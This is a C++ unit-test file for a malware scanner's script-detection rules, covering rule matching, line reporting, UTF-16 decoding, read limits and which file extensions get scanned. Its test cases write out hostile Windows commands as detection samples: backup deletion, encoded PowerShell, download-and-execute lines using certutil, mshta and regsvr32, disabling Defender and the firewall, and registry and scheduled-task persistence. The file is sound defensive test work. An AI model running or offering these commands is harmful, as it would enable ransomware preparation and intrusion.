/*
 * Tests the script rules. analyzeScriptContent matches each line of a script's text against a rule
 * table and adds at most one finding per rule code, with the 1-based line number and the trimmed
 * line text. analyzeScript first reads a file up to kScriptReadLimit bytes. The cases pin down
 * near misses, finding order, the 140-byte cut of reported text, UTF-16LE decoding behind a
 * byte-order mark, byte-per-character handling of invalid UTF-8, and which extensions scanFile
 * gives the rules.
 */
#include <gtest/gtest.h>

#include "engine/scan.h"
#include "tests/engine/test_util.h"

namespace kes {
namespace {

using test::codes;
using test::TempDir;
using test::writeFile;
using namespace std::string_literals;

// Starts from an empty FileResult, so every finding returned comes from the given content alone.
FileResult run(std::string content) {
  FileResult r;
  analyzeScriptContent(r, std::move(content));
  return r;
}

// Widens ASCII by following each byte with a zero byte; with bom the FF FE mark goes first. For
// "ab" with the mark, the result is FF FE 61 00 62 00.
std::string utf16le(std::string_view ascii, bool bom) {
  std::string out = bom ? "\xFF\xFE" : "";
  for (char c : ascii) {
    out += c;
    out += '\0';
  }
  return out;
}

TEST(ScriptRules, EachRuleMatchesAndNearMissesDoNot) {
  struct Case {
    std::string line;
    const char* code;  // nullptr: no rule matches
  };
  // Twenty characters after -enc is enough to match and nineteen is not, as the two cases using
  // them show.
  const std::string b64_20(20, 'A'), b64_19(19, 'A');
  const Case cases[] = {
      {"vssadmin delete shadows /all /quiet", "ransom_prep"},
      {"VSSADMIN.EXE  DELETE  SHADOWS", "ransom_prep"},
      {"wmic shadowcopy delete", "ransom_prep"},
      {"bcdedit /set {default} recoveryenabled No", "ransom_prep"},
      {"vssadmin list shadows", nullptr},
      {"powershell -enc " + b64_20, "ps_encoded"},
      {"powershell -enc " + b64_19, nullptr},
      {"PowerShell.exe -NoP -W Hidden -EncodedCommand " + b64_20 + "==", "ps_encoded"},
      {"powershell -e" + b64_20, nullptr},  // the value must be separated
      {"IEX (iwr http://x/a.ps1)", "ps_download_exec"},
      {"$wc.DownloadString('http://x') | Invoke-Expression", "ps_download_exec"},
      {"iexplore.exe downloadstring", nullptr},  // \b after iex
      {"certutil -f -urlcache -split http://x/a.exe", "lolbin_download"},
      {"bitsadmin /transfer job http://x c:\\a.exe", "lolbin_download"},
      {"mshta.exe https://x/a.hta", "lolbin_download"},
      {"regsvr32 /s /n /u /i:http://x/a.sct scrobj.dll", "lolbin_download"},
      {"[Convert]::FromBase64String ($s)", "b64_decode"},
      {"Set-MpPreference -DisableRealtimeMonitoring $true", "disable_defense"},
      {"Add-MpPreference -ExclusionPath C:\\", "disable_defense"},
      {"netsh advfirewall set allprofiles state off", "disable_defense"},
      {"reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v u /d c:\\u.exe", "persistence"},
      {"reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce /d c:\\u.exe", nullptr},
      {"schtasks /create /sc onlogon /tn u /tr c:\\u.exe", "persistence"},
      {"$w = New-Object   Net.WebClient", "ps_hidden"},
      {"Start-Process calc -WindowStyle Hidden", "ps_hidden"},
      {"Start-Process calc -WindowStyle Normal", nullptr},
      {"echo hello", nullptr},
  };
  for (const auto& c : cases) {
    auto r = run(c.line);
    if (c.code == nullptr) {
      EXPECT_TRUE(r.Findings.empty()) << c.line << " gave " << testing::PrintToString(codes(r));
    } else {
      ASSERT_EQ(codes(r), std::vector<std::string>{c.code}) << c.line;
      EXPECT_EQ(r.Findings[0].Line, 1);
      EXPECT_EQ(r.Findings[0].Text, c.line);
    }
  }
}

TEST(ScriptRules, TableOrderTextsAndFirstLine) {
  const std::string script =
      "@echo off\r\n"
      "schtasks /create /tn a\r\n"
      "  vssadmin delete shadows /all /quiet  \r\n"
      "vssadmin delete shadows again\r\n"
      "[Convert]::FromBase64String($x)\r\n";
  auto r = run(script);
  ASSERT_EQ(codes(r), (std::vector<std::string>{"ransom_prep", "b64_decode", "persistence"}));
  EXPECT_EQ(r.Findings[0].Line, 3);
  EXPECT_EQ(r.Findings[0].Text, "vssadmin delete shadows /all /quiet");
  EXPECT_EQ(r.Findings[0].Sev, "critical");
  EXPECT_EQ(r.Findings[0].He, "מוחק גיבויי מערכת — התנהגות אופיינית לכופרה");
  EXPECT_EQ(r.Findings[0].En, "Deletes system backups — typical ransomware behavior");
  EXPECT_EQ(r.Findings[1].Line, 5);
  EXPECT_EQ(r.Findings[2].Line, 2);
  // finish turns the findings into Score and Verdict; with the critical ransom_prep among them the
  // verdict is dangerous.
  r.finish();
  EXPECT_EQ(r.Verdict, "dangerous");

  // A finding already present keeps its line; the rule adds nothing.
  FileResult pre;
  pre.add({"low", "b64_decode", "h", "e"});
  analyzeScriptContent(pre, "x\nFromBase64String(");
  ASSERT_EQ(pre.Findings.size(), 1u);
  EXPECT_EQ(pre.Findings[0].Line, 0);
  EXPECT_EQ(pre.Findings[0].Sev, "low");
}

TEST(ScriptRules, LongLineIsCutAt140Bytes) {
  // The line is 24 + 200 = 224 bytes; only its first 140 are reported, followed by an ellipsis,
  // and the "x" line before it still counts toward the line number.
  const std::string line = "vssadmin delete shadows " + std::string(200, 'q');
  auto r = run("x\n" + line + "\ny");
  ASSERT_EQ(r.Findings.size(), 1u);
  EXPECT_EQ(r.Findings[0].Text, line.substr(0, 140) + "…");
  EXPECT_EQ(r.Findings[0].Line, 2);
}

TEST(ScriptRules, Utf16LittleEndianNeedsItsMark) {
  // With the mark, the decoded text is matched and reported. Without it, the zero bytes stay
  // between the letters and nothing matches.
  const std::string cmd = "echo\r\nvssadmin delete shadows /all";
  auto withMark = run(utf16le(cmd, true));
  ASSERT_EQ(codes(withMark), std::vector<std::string>{"ransom_prep"});
  EXPECT_EQ(withMark.Findings[0].Line, 2);
  EXPECT_EQ(withMark.Findings[0].Text, "vssadmin delete shadows /all");
  EXPECT_TRUE(run(utf16le(cmd, false)).Findings.empty());
  // Big-endian is not recognised; an odd last byte is dropped.
  std::string be = "\xFE\xFF";
  // FE FF followed by a zero byte before each letter is left undecoded, so the command never
  // appears as text.
  for (char c : std::string("vssadmin delete shadows")) be += std::string{'\0', c};
  EXPECT_TRUE(run(be).Findings.empty());
  // The extra "X" gives an odd byte count; that byte is dropped and the text before it still
  // decodes and matches.
  EXPECT_EQ(codes(run(utf16le("FromBase64String(", true) + "X")), std::vector<std::string>{"b64_decode"});
}

// Binary content (a shortcut) is matched byte for byte as UTF-8 text in
// which every byte outside a well-formed sequence is one character.
TEST(ScriptRules, InvalidUtf8CountsAsOneCharacterPerByte) {
  const std::string tail = " -enc " + std::string(24, 'Q');
  std::string hebrew79;
  for (int i = 0; i < 79; ++i) hebrew79 += "ש";  // 158 bytes, 79 characters
  struct Case {
    const char* what;
    std::string between;
    bool match;
  };
  // Between "powershell" and " -enc" at most 80 characters may stand. Eighty FF bytes match and 81
  // do not, and a space plus 79 Hebrew letters (80 characters, 159 bytes) matches while one more
  // letter fails, so the gap is counted in characters with each stray byte as one.
  const Case cases[] = {
      {"three stray bytes", "\xFF\x00\x81"s, true},
      {"80 stray bytes", std::string(80, '\xFF'), true},
      {"81 stray bytes", std::string(81, '\xFF'), false},
      {"cut multi-byte sequence", "\xE2\x80", true},
      {"surrogate as three bytes", "\xED\xA0\x80", true},
      {"79 Hebrew letters and a space", " " + hebrew79, true},
      {"80 Hebrew letters and a space", " " + hebrew79 + "ש", false},
  };
  for (const auto& c : cases) {
    // The NUL and control bytes around the line mimic a binary shortcut; the newline ends the line
    // that holds the command.
    auto r = run("L\0\0\0\x01\x14\x02"s + "powershell" + c.between + tail + "\n\x00\xFF"s);
    EXPECT_EQ(r.find("ps_encoded") != nullptr, c.match) << c.what;
  }
  // The reported text is the original line, stray bytes included.
  auto r = run("powershell\xFF" + tail);
  ASSERT_EQ(r.Findings.size(), 1u);
  EXPECT_EQ(r.Findings[0].Text, "powershell\xFF" + tail);
}

TEST(AnalyzeScript, ReadLimitAndUnreadableFiles) {
  TempDir dir;
  const std::string cmd = "\nvssadmin delete shadows";
  // inside ends exactly at the limit (asserted 2 MiB), so its whole command line is read. In
  // after, the command starts past the limit.
  const std::string inside = std::string(kScriptReadLimit - cmd.size(), 'a') + cmd;
  ASSERT_EQ(inside.size(), 2097152u);
  writeFile(dir.file("inside.bat"), inside);
  writeFile(dir.file("after.bat"), std::string(kScriptReadLimit, 'a') + cmd);
  // The match needs only "vssadmin delete shadows", so losing the trailing "/all" past the limit
  // does not matter.
  writeFile(dir.file("straddle.bat"), inside + "/all");
  // This file is the limit plus 14 bytes; the read stops after the newline and "vssadmin ", nine
  // characters of the command, so nothing matches.
  writeFile(dir.file("cut.bat"), std::string(kScriptReadLimit - 10, 'a') + cmd);

  FileResult in, after, straddle, cut, missing;
  analyzeScript(in, dir.file("inside.bat"));
  analyzeScript(after, dir.file("after.bat"));
  analyzeScript(straddle, dir.file("straddle.bat"));
  analyzeScript(cut, dir.file("cut.bat"));
  analyzeScript(missing, dir.file("missing.bat"));
  ASSERT_EQ(codes(in), std::vector<std::string>{"ransom_prep"});
  EXPECT_EQ(in.Findings[0].Line, 2);
  EXPECT_TRUE(after.Findings.empty());
  EXPECT_EQ(codes(straddle), std::vector<std::string>{"ransom_prep"});
  EXPECT_TRUE(cut.Findings.empty());  // only the start of the command is read
  // A missing file just leaves the result without findings.
  EXPECT_TRUE(missing.Findings.empty());
}

TEST(ScanFile, ScriptsAndShortcutsGetTheRules) {
  TempDir dir;
  const std::string body = "rem\r\nrem\r\nvssadmin delete shadows /all /quiet\r\n";
  // The rules run on bat, PS1 in capitals, lnk and reg, but not on txt, exe or jar; the same body
  // is written to each.
  for (const char* name : {"a.bat", "a.PS1", "a.lnk", "a.reg", "a.txt", "a.exe", "a.jar"}) {
    writeFile(dir.file(name), body);
    // The lookup gives no signature answer, so the result is left as the heuristics made it.
    auto r = scanFile(dir.file(name), [](const std::string&) { return std::optional<SignatureAnswer>(); });
    // Both the outer result and the value it holds must be set before **r is used below.
    ASSERT_TRUE(r && *r);
    const std::string ext = extensionOf(name);
    const bool scripted = ext != "txt" && ext != "exe" && ext != "jar";
    EXPECT_EQ((**r).find("ransom_prep") != nullptr, scripted) << name;
    if (scripted) {
      EXPECT_EQ((**r).Verdict, "dangerous");
      EXPECT_EQ((**r).Findings[0].Line, 3);
    }
  }
}

}  // namespace
}  // namespace kes
